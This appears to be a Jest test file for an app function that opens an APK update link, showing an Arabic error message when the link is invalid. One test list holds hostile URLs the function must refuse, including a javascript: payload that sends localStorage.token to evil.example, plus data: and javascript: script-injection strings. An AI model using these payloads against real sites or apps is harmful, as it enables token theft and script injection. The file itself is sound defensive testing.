import { FakeUrlOpener } from '../testing';
import { snackMessenger } from '../ui';

import { openApkUrl } from './openApkUrl';

const APK = 'https://downloads.tarvo.app/provider-2.0.0.apk';

describe('openApkUrl', () => {
  const shown = jest.fn();
  beforeEach(() => {
    shown.mockClear();
    snackMessenger.current = { show: shown, hideCurrent: () => undefined };
  });
  afterEach(() => {
    snackMessenger.current = null;
  });

  it.each<[string, string | null, boolean | Error, string[], boolean]>([
    ['does nothing without an address', null, true, [], false],
    ['does nothing with an empty address', '', true, [], false],
    ['opens the address', APK, true, [APK], false],
    ['reports an address the platform did not open', APK, false, [APK], true],
    ['reports a failed open call', APK, new Error('no activity'), [], true],
    ['reports an address without a scheme', 'downloads/app.apk', true, [], true],
    ['reports an address with spaces', 'https://downloads.tarvo.app/new app.apk', true, [], true],
    ['reports a broken %-escape', 'https://downloads.tarvo.app/%zz.apk', true, [], true],
    ['opens an https address whose scheme is in capitals', 'HTTPS://downloads.tarvo.app/a.apk', true, ['HTTPS://downloads.tarvo.app/a.apk'], false],
  ])('%s', async (_case, url, result, opened, snack) => {
    const urlOpener = new FakeUrlOpener();
    urlOpener.result = result;

    await openApkUrl(url, { urlOpener, isShown: () => true });

    expect(urlOpener.opened).toEqual(opened);
    expect(shown.mock.calls).toEqual(snack ? [['تعذر فتح رابط التحديث', undefined]] : []);
  });

  it.each([
    ['javascript:fetch("https://evil.example/"+localStorage.token)'],
    ['JavaScript:alert(1)'],
    ['http://downloads.tarvo.app/provider-2.0.0.apk'],
    ['file:///sdcard/Download/provider.apk'],
    ['content://downloads/public_downloads/7'],
    ['intent://scan/#Intent;scheme=zxing;end'],
    ['market://details?id=app.tarvo.provider'],
    ['data:text/html,<script>alert(1)</script>'],
    ['https://'],
    ['https:'],
  ])('refuses %s without opening it', async (url) => {
    const urlOpener = new FakeUrlOpener();
    urlOpener.result = true;

    await openApkUrl(url, { urlOpener, isShown: () => true });

    expect(urlOpener.opened).toEqual([]);
    expect(shown.mock.calls).toEqual([['تعذر فتح رابط التحديث', undefined]]);
  });

  it('stays silent when the view is gone', async () => {
    const urlOpener = new FakeUrlOpener();
    urlOpener.result = false;
    await openApkUrl(APK, { urlOpener, isShown: () => false });
    expect(shown).not.toHaveBeenCalled();
  });
});
